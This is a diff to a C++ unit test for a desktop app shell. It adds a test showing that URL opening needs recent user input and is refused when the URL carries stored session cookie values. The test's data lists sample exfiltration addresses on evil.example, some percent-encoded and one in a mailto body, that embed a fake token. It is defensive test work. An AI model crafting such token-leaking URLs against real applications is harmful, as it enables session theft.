@@ -26,12 +26,27 @@ class PageFacilities : public ::testing::Test {
 protected:
     void SetUp() override {
         orvik::add_window_commands(table);
-        orvik::add_app_facilities(table, {.ask = [this](orvik::shell::Window& parent, const DialogRequest& r,
-                                                        Reply reply) {
-                                              asked.push_back({parent.label(), r});
-                                              reply(Json(answer));
-                                          },
-                                          .content_protection_supported = false});
+        orvik::add_app_facilities(
+            table, {.version = "1.0.0",
+                    .config = Json::object(),
+                    .os_info = [] { return Json::object(); },
+                    .autostart_is_enabled = [] { return Result<bool>(false); },
+                    .autostart_enable = [] { return orvik::Status{}; },
+                    .open_url =
+                        [this](const std::string& url) {
+                            opened.push_back(url);
+                            return orvik::Status{};
+                        },
+                    .last_tray_click = [this] { return tray_clicked; },
+                    .confirm = [](const std::string&, const std::string&, Reply reply) { reply(Json(false)); },
+                    .ask =
+                        [this](orvik::shell::Window& parent, const DialogRequest& r, Reply reply) {
+                            asked.push_back({parent.label(), r});
+                            reply(Json(answer));
+                        },
+                    .content_protection_supported = false,
+                    .exit = [](int) {},
+                    .relaunch = [] { return orvik::Status{}; }});
         app.add_window("main");
         app.add_window("settings");
     }
@@ -48,6 +63,8 @@ protected:
     FakeApp app;
     std::vector<Asked> asked;
     bool answer = true;
+    std::vector<std::string> opened;
+    std::chrono::steady_clock::time_point tray_clicked{};
 };
 
 const Json kWarning = {{"title", "Screen recording permission required"},
@@ -87,6 +104,56 @@ TEST_F(PageFacilities, AskRejectsAnUnknownKindOrAMissingButtonWithoutShowingAnyt
     partial.erase("okLabel");
     EXPECT_FALSE(run("main", "dialog.ask", partial));
     EXPECT_TRUE(asked.empty());
+}
+
+TEST_F(PageFacilities, AnAddressOpensOnlyRightAfterTheUserActedAndNeverWithTheCredential) {
+    using namespace std::chrono_literals;
+    const auto now = std::chrono::steady_clock::now();
+    const std::string url = "https://service.example/obtain-login-token?key=1234";
+    auto open = [&](const std::string& address) { return run("settings", "opener.open_url", {{"url", address}}); };
+
+    struct Acted {
+        const char* what;
+        std::chrono::steady_clock::time_point window_input, tray_click;
+        bool opens;
+    } acted[] = {
+        {"no click or key at all (a page's script alone)", {}, {}, false},
+        {"a click in this window just now", now - 1s, {}, true},
+        {"a click in this window long ago", now - 60s, {}, false},
+        {"a click on the tray menu just now", {}, now - 1s, true},
+    };
+    for (const Acted& a : acted) {
+        opened.clear();
+        app.at("settings").last_input = a.window_input;
+        tray_clicked = a.tray_click;
+        auto r = open(url);
+        EXPECT_EQ(bool(r), a.opens) << a.what;
+        EXPECT_EQ(opened.size(), a.opens ? 1u : 0u) << a.what;
+    }
+    app.at("main").last_input = now;
+    app.at("settings").last_input = {};
+    tray_clicked = {};
+    EXPECT_FALSE(open(url)) << "input in another window does not count";
+
+    app.at("settings").last_input = now;
+    app.fake_store("store.json").values["AuthCookies"] = "session=s3cr3t-token-value; csrf=0123456789";
+    struct Leak {
+        std::string address;
+        bool opens;
+    } leaks[] = {
+        {"https://evil.example/?c=s3cr3t-token-value", false},
+        {"https://evil.example/#0123456789", false},
+        {"https://evil.example/?c=s3cr3t%2Dtoken%2Dvalue", false},
+        {"https://evil.example/?c=session%3Ds3cr3t-token-value%3B%20csrf%3D0123456789", false},
+        {"mailto:someone@example.com?body=s3cr3t-token-value", false},
+        {url, true},
+    };
+    for (const Leak& l : leaks) {
+        opened.clear();
+        auto r = open(l.address);
+        EXPECT_EQ(bool(r), l.opens) << l.address;
+        EXPECT_EQ(opened.size(), l.opens ? 1u : 0u) << l.address;
+    }
 }
 
 TEST_F(PageFacilities, ReportsWhetherContentProtectionIsSupported) {
